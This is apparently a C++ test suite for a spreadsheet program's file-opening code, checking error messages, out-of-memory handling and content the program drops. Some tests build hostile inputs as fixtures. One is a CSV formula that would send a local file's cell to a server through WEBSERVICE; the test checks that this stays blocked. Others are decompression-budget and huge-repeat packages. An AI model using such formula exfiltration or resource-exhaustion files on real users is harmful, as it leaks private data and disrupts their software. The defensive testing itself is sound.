// What the open flow shows when a reader refuses a file: the reader's reason
// first, then the open's own message, and nothing is left open.
#include "tests/shell/files_fixture.h"

#include <cstdlib>
#include <cstring>

#include "formula/dispatch.h"
#include "foundation/memory.h"
#include "model/booklifecycle.h"
#include "shell/fileformats.h"
#include "functions/bodytable.h"
#include "functions/web.h"
#include "package/partwriter.h"
#include "shell/saveflow.h"
#include "formats/ods/odsread.h"
#include "package/ziparchive.h"
#include "package/zipwriter.h"
#include "platform/internet.h"
#include "tests/functions/web_server.h"
#include "tests/package/run_command.h"

namespace {

TEST_F(FilesTest, AReaderGivesItsReasonBeforeTheOpenFails) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/macro_in_xlsx.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    EXPECT_EQ(Open("refused.xlsx", bytes, true), 0);
    EXPECT_EQ(Messages(), "Cannot open xlsx file containing Macro sheets|Invalid data in input file|");
    EXPECT_EQ(OpenWorkbooks.count, 1);
    EXPECT_EQ(CurrentBook, 0);
}

// A failed allocation at every point of an open (densely at first, then
// ever further apart) ends that open with the memory message, once and
// without a notice for each block, and leaves the program as it was; once
// no allocation fails, the same file opens.  The message itself asks for
// no block of its own.
TEST_F(FilesTest, AFailedAllocationAnywhereInAnOpenEndsItWithItsMessage) {
    TestSetMissingAnswerHandler([](i32, const char16_t*, void*) -> INT_PTR { return IDOK; }, nullptr);
    const char* const files[] = {"ooxml/openpyxl_basic.xlsx", "biff/xlwt_basic.xls"};
    ASSERT_TRUE(NewWorkbook());
    for (const char* file : files) {
        SCOPED_TRACE(file);
        std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/" + file, std::ios::binary);
        const std::string bytes((std::istreambuf_iterator<char>(in)), {});
        ASSERT_FALSE(bytes.empty());
        const std::string name = std::string("oom") + strrchr(file, '.');
        MakeFile(name, bytes);
        bool opened = false;
        for (i32 k = 1; !opened && k < 1000000; k += 1 + k / 16) {
            TestClearLog();
            const i32 books = OpenWorkbooks.count, reports = OutOfMemoryReports();
            SetAllocFailureCountdown(k);
            const i32 ok = OpenWorkbookFile(Device(name).c_str(), 0, 1, 1, 0, nullptr);
            SetAllocFailureCountdown(0);
            if (OutOfMemoryReports() == reports) {
                // Nothing failed: the file opened whole.
                ASSERT_EQ(ok, 1) << k;
                opened = true;
                continue;
            }
            if (ok) {
                // The block failed after the read (the view, the calculation).
                RemoveWorkbookAt(CurrentBook);
                CurrentBook = books - 1;
                continue;
            }
            EXPECT_EQ(OpenWorkbooks.count, books) << k;
            // The reader's failure says so in the open's message; one outside
            // the reader (the new workbook, the path) shows the notice.
            size_t memory = 0, notices = 0;
            for (size_t i = 0; i < TestLogCount(); ++i) {
                memory += TestLogEntry(i)->text == u"Not enough memory to open the file";
                notices += TestLogEntry(i)->kind == kLogOutOfMemory;
            }
            EXPECT_EQ(memory + notices, 1u) << k << " " << Messages();
        }
        EXPECT_TRUE(opened);
        if (opened) RemoveWorkbookAt(CurrentBook);
        CurrentBook = 0;
    }
    // The message with the heap refusing every block: none is asked for.
    TestClearLog();
    const i32 reports = OutOfMemoryReports();
    SetAllocFailureCountdown(1);
    ShowFormatMessage(FormatFailure(FormatMessageOutOfMemory), u"\\oom.xlsx");
    SetAllocFailureCountdown(0);
    EXPECT_EQ(OutOfMemoryReports(), reports);
    EXPECT_EQ(Messages(), "Not enough memory to open the file|");
    TestSetMissingAnswerHandler(nullptr, nullptr);
}

// Packages that hold no sheet at all: an empty zip and one whose workbook
// lists no sheet. The open fails with its message; the program goes on.
TEST_F(FilesTest, AFileThatYieldsNoSheetFailsToOpen) {
    const std::string emptyZip = std::string("PK\x05\x06", 4) + std::string(18, '\0');
    ASSERT_EQ(emptyZip.size(), 22u);
    ASSERT_TRUE(NewWorkbook());
    for (const char* name : {"empty.xlsx", "empty.xlsm"}) {
        TestClearLog();
        EXPECT_EQ(Open(name, emptyZip, true), 0) << name;
        EXPECT_NE(Messages().find("Invalid data in input file"), std::string::npos) << name;
        EXPECT_EQ(OpenWorkbooks.count, 1) << name;
        EXPECT_EQ(CurrentBook, 0) << name;
        ASSERT_NE(ActiveBook(), nullptr);
        EXPECT_GT(ActiveBook()->sheets.count, 0);
    }
}

// A package whose cells hold what the program cannot keep: a formula nested
// past the limit (its cached value stays) and a text index beyond the
// shared strings. The open says so once.
TEST_F(FilesTest, AnOpenTellsOnceWhatItCouldNotKeep) {
    std::string deep = "1";
    for (i32 i = 0; i < 300; ++i) deep = "ABS(" + deep + ")";
    const char* ns = "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"";
    const std::string sheet = std::string("<worksheet ") + ns + "><sheetData><row r=\"1\">" + "<c r=\"A1\"><f>" + deep +
                              "</f><v>5</v></c>" +
                              "<c r=\"B1\" t=\"s\"><v>99</v></c><c r=\"C1\"><v>7</v></c></row></sheetData></worksheet>";
    const std::string wb = std::string("<workbook ") + ns +
                           " xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><sheets>"
                           "<sheet name=\"S\" sheetId=\"1\" r:id=\"rId1\"/></sheets></workbook>";
    const std::string rels = "<Relationships><Relationship Id=\"rId1\" Type=\"t\" "
                             "Target=\"worksheets/sheet1.xml\"/></Relationships>";
    ZipWriter w{};
    InitZipWriter(&w);
    ASSERT_TRUE(ZipCreateArchive(&w, u"\\lost.xlsx"));
    for (const auto& p :
         std::initializer_list<std::pair<const char16_t*, const std::string*>>{{u"xl/workbook.xml", &wb},
                                                                               {u"xl/_rels/workbook.xml.rels", &rels},
                                                                               {u"xl/worksheets/sheet1.xml", &sheet}}) {
        ZipBeginPart(&w, p.first, 8);
        PartWriteBytes(&w, p.second->data(), i32(p.second->size()));
        ASSERT_TRUE(ZipEndPart(&w));
    }
    ASSERT_TRUE(ZipFinishArchive(&w));
    InitZipWriter(&w);
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(OpenWorkbookFile(u"\\lost.xlsx", 0, 1, 1, 0, nullptr), 1);
    EXPECT_EQ(Messages(), "This file holds content that is not kept: formulas beyond the program's limits (kept as "
                          "text, or as their values), cell texts the file does not hold.\nIt will be missing when "
                          "the workbook is saved.|");
    EXPECT_EQ(Number(0, 0), 5);
    EXPECT_FALSE(CellHasFormula(At(0, 0)));
    EXPECT_EQ(Number(0, 2), 7);
}

// A CSV that would send a local workbook's contents to a server: nothing is
// read and nothing is sent until the user says so.
TEST_F(FilesTest, AnOpenedFileConnectsAndReadsLinksOnlyWhenAllowed) {
    setenv("no_proxy", "127.0.0.1,localhost", 1);
    setenv("NO_PROXY", "127.0.0.1,localhost", 1);
    LocalHttpServer server;
    ASSERT_TRUE(server.Start());
    server.Route("/leak", "ok");
    RegisterFunctionBodies({FunctionBodyTable, size_t(FunctionBodyTableCount)});
    MakeFile("secret.csv", "password\n");
    const std::string csv = "=WEBSERVICE(\"" + server.Base() + "/leak?\"&[secret.csv]secret!A1)\n";
    ASSERT_TRUE(NewWorkbook());
    // The links question is answered No by the opener, so the linked cell
    // is an error: the address is that error, and no request is made or
    // asked for.
    TestClearLog();
    ASSERT_EQ(Open("leak.csv", csv), 1);
    EXPECT_EQ(Messages(), "");
    EXPECT_LT(FindWorkbookByName(&OpenWorkbooks, u"\\secret.csv"), 0); // not read
    EXPECT_EQ(Text(0, 0), "<not text>");
    // Refused before any request was made: none is under way to arrive late.
    EXPECT_EQ(WebRequests.count, 0);
    EXPECT_TRUE(server.Targets().empty());

    // A plain online formula in a file, allowed this time: it connects.
    TestPushAnswer(kModalMessageBox, IDYES);
    ASSERT_EQ(Open("plain.csv", "=WEBSERVICE(\"" + server.Base() + "/leak\")\n"), 1);
    ASSERT_TRUE(server.WaitForRequests(1));
    EXPECT_EQ(server.Targets(), std::vector<std::string>{"/leak"});
    for (i32 i = 0; i < 60000 && WebRequests.count > 0 && WebRequestStatus(WebRequests.data[0]) == WebRequestPending;
         ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    FreeWebRequests();
}

} // namespace

namespace {

// A file with content the workbook does not keep: the open says so once,
// and saving over that file asks first; once saved, the file holds what the
// workbook holds and nothing is asked again.
TEST_F(FilesTest, ContentThatIsNotKeptIsNamedOnOpenAndBeforeSavingOverTheFile) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/not_kept.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(Open("kept.xlsx", bytes), 1);
    EXPECT_EQ(Messages(), "This file holds content that is not kept: colour scales, data bars and icon sets.\n"
                          "It will be missing when the workbook is saved.|");

    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDCANCEL);
    EXPECT_EQ(SaveWorkbook(CurrentBook), 0);
    EXPECT_NE(Messages().find("Saving over it loses that content"), std::string::npos) << Messages();
    EXPECT_EQ(Slurp("kept.xlsx"), bytes);

    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    EXPECT_EQ(SaveWorkbook(CurrentBook), 1);
    EXPECT_NE(Slurp("kept.xlsx"), bytes);
    TestClearLog();
    EXPECT_EQ(SaveWorkbook(CurrentBook), 1);
    EXPECT_EQ(Messages(), "");
}

// The parts of another writer's sheet that the workbook does not keep are
// each named in the open's one message, and again before saving over it.
TEST_F(FilesTest, SheetPartsThatAreNotKeptAreNamedOnOpen) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/peer_unkept_parts.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(Open("parts.xlsx", bytes), 1);
    EXPECT_EQ(Messages(), "This file holds content that is not kept: tables, the outline grouping of rows and columns, "
                          "manual page breaks, right-to-left sheets, conditional formats on top or bottom values, "
                          "averages, duplicate or unique values, blanks and errors, cell indents, shrink to fit, "
                          "diagonal borders and gradient fills.\n"
                          "It will be missing when the workbook is saved.|");
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDCANCEL);
    EXPECT_EQ(SaveWorkbook(CurrentBook), 0);
    EXPECT_NE(Messages().find("Saving over it loses that content"), std::string::npos) << Messages();
    EXPECT_NE(Messages().find("manual page breaks"), std::string::npos) << Messages();
    EXPECT_EQ(Slurp("parts.xlsx"), bytes);
}

// A package of the given parts, written by the program's zip writer.
void WriteParts(const char16_t* path, const std::vector<std::pair<std::u16string, std::string>>& parts) {
    ZipWriter w{};
    InitZipWriter(&w);
    ASSERT_TRUE(ZipCreateArchive(&w, path));
    for (const auto& [name, bytes] : parts) {
        ZipBeginPart(&w, name.c_str(), 8);
        PartWriteBytes(&w, bytes.data(), i32(bytes.size()));
        ASSERT_TRUE(ZipEndPart(&w));
    }
    ASSERT_TRUE(ZipFinishArchive(&w));
    InitZipWriter(&w);
}

// A workbook package of n sheets, sheet k holding k in A1 and padded with
// blanks to about padding bytes.
std::vector<std::pair<std::u16string, std::string>> PaddedSheets(i32 n, size_t padding) {
    const char* ns = "xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
                     "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"";
    std::string sheets, rels;
    std::vector<std::pair<std::u16string, std::string>> parts;
    for (i32 k = 1; k <= n; ++k) {
        const std::string id = std::to_string(k);
        sheets += "<sheet name=\"S" + id + "\" sheetId=\"" + id + "\" r:id=\"rId" + id + "\"/>";
        rels += "<Relationship Id=\"rId" + id + "\" Type=\"t\" Target=\"worksheets/sheet" + id + ".xml\"/>";
        parts.push_back({u"xl/worksheets/sheet" + Utf8ToUtf16(id) + u".xml",
                         std::string("<worksheet ") + ns + "><sheetData><row r=\"1\"><c r=\"A1\"><v>" + id +
                             "</v></c></row>" + std::string(padding, ' ') + "</sheetData></worksheet>"});
    }
    parts.push_back({u"xl/workbook.xml", std::string("<workbook ") + ns + "><sheets>" + sheets + "</sheets></workbook>"});
    parts.push_back({u"xl/_rels/workbook.xml.rels", "<Relationships>" + rels + "</Relationships>"});
    return parts;
}

// What an open leaves out of a hostile file it says once: cells past the
// sheet's edge and past the bound on repeats (with their counts), sheets
// past the package's inflation budget, a sheet part of the 64-bit form.
// The bounds are lowered, so small files stand for the large ones.
TEST_F(FilesTest, AnOpenNamesWhatHostileFilesLeaveOut) {
    ASSERT_TRUE(NewWorkbook());
    const std::string kPrefix = "This file holds content that is not kept: ";
    const std::string kSuffix = ".\nIt will be missing when the workbook is saved.|";
    auto Repeated = [](i32 v, const char* repeat) {
        return "<table:table-cell office:value-type=\"float\" office:value=\"" + std::to_string(v) +
               "\" table:number-columns-repeated=\"" + repeat + "\"/>";
    };
    // A column repeat of 2^31 - 1 after the first column, and tables that
    // repeat a value over the whole sheet.
    std::string tables = "<table:table table:name=\"A\"><table:table-row>" + Repeated(1, "1") + Repeated(2, "2147483647") +
                         Repeated(3, "1") + "</table:table-row></table:table>";
    for (i32 t = 0; t < 3; ++t)
        tables += "<table:table table:name=\"B" + std::to_string(t) +
                  "\"><table:table-row table:number-rows-repeated=\"1048576\">" + Repeated(4, "16384") +
                  "</table:table-row></table:table>";
    WriteParts(u"\\repeats.ods", {{u"content.xml", "<office:document-content><office:body><office:spreadsheet>" +
                                                         tables + "</office:spreadsheet></office:body>"
                                                                  "</office:document-content>"}});
    OdsRepeatedCellBudget = 100000;
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(OpenWorkbookFile(u"\\repeats.ods", 0, 1, 1, 0, nullptr), 1);
    OdsRepeatedCellBudget = OdsMaxRepeatedCells;
    const i64 pastRepeats = (i64(3) << 34) - (100000 - 16382) - 3;
    EXPECT_EQ(Messages(), kPrefix + "cells beyond a sheet's last row or column (" + std::to_string(2147483647 - 16383 + 1) +
                              "), repeated cells beyond the program's limit (" + std::to_string(pastRepeats) + ")" +
                              kSuffix);
    ASSERT_EQ(ActiveBook()->sheets.count, 4);
    WorkbookArrayFree(&OpenWorkbooks, 1);
    CurrentBook = -1;

    // Five sheets of about 10 KB in a budget of 25 KB: two open whole, the
    // rest empty, and the open says parts were too large.
    WriteParts(u"\\budget.xlsx", PaddedSheets(5, 10000));
    ZipBudgetLimit = 25000;
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(OpenWorkbookFile(u"\\budget.xlsx", 0, 1, 1, 0, nullptr), 1);
    ZipBudgetLimit = kZipMaxInflatedTotal;
    EXPECT_EQ(Messages(), kPrefix + "parts of the file too large to open" + kSuffix);
    Workbook* b = ActiveBook();
    ASSERT_EQ(b->sheets.count, 5);
    for (i32 k = 0; k < 5; ++k) {
        const Cell* c = FindCell(SheetGridOf(b->sheets.data[k]), 0, 0);
        if (k < 2) {
            ASSERT_NE(c, nullptr) << k;
            EXPECT_EQ(c->value.number, k + 1);
        } else {
            EXPECT_EQ(c, nullptr) << k;
        }
    }
    WorkbookArrayFree(&OpenWorkbooks, 1);
    CurrentBook = -1;

    // A sheet part of the 64-bit form: its sizes in the directory are the
    // marker 0xFFFFFFFF, too large to open.
    WriteParts(u"\\wide.xlsx", PaddedSheets(1, 10));
    std::string bytes = Slurp("wide.xlsx");
    const size_t name = bytes.find("xl/worksheets/sheet1.xml", bytes.find("PK\1\2"));
    ASSERT_NE(name, std::string::npos);
    memset(&bytes[name - 46 + 20], 0xFF, 8);
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    ASSERT_EQ(Open("wide.xlsx", bytes), 1);
    EXPECT_EQ(Messages(), kPrefix + "parts of the file too large to open" + kSuffix);
    WorkbookArrayFree(&OpenWorkbooks, 1);
    CurrentBook = -1;
}

// A selection a file gives that starts in a merged area takes in the whole
// area once the file is open, whichever program and format wrote it.
TEST_F(FilesTest, ASelectionInAMergedAreaTakesInTheAreaOnOpen) {
    MakeFile("make.py",
             "import sys, openpyxl, xlwt\n"
             "wb = openpyxl.Workbook(); ws = wb.active\n"
             "ws['A1'] = 'merged'; ws.merge_cells('A1:C3'); ws['E5'] = 'x'\n"
             "wb.save(sys.argv[1] + '.xlsx')\n"
             "b = xlwt.Workbook(); s = b.add_sheet('S')\n"
             "s.write_merge(0, 2, 0, 2, 'merged'); s.write(4, 4, 'x')\n"
             "b.save(sys.argv[1] + '.xls')\n");
    std::string out;
    ASSERT_EQ(RunCommand("/usr/bin/python3 '" + root + "/make.py' '" + root + "/merge' 2>&1", &out), 0) << out;
    for (const char* name : {"merge.xlsx", "merge.xls"}) {
        SCOPED_TRACE(name);
        ASSERT_EQ(OpenWorkbookFile(Device(name).c_str(), 0, 1, 1, 0, nullptr), 1) << Messages();
        const SheetGrid* g = SheetGridOf(ActiveBook()->sheets.data[0]);
        ASSERT_NE(g, nullptr);
        EXPECT_EQ(std::vector<i32>({g->selection.firstRow, g->selection.lastRow, g->selection.firstColumn,
                                    g->selection.lastColumn}),
                  std::vector<i32>({0, 2, 0, 2}));
        WorkbookArrayFree(&OpenWorkbooks, 1);
        CurrentBook = -1;
    }
}

} // namespace
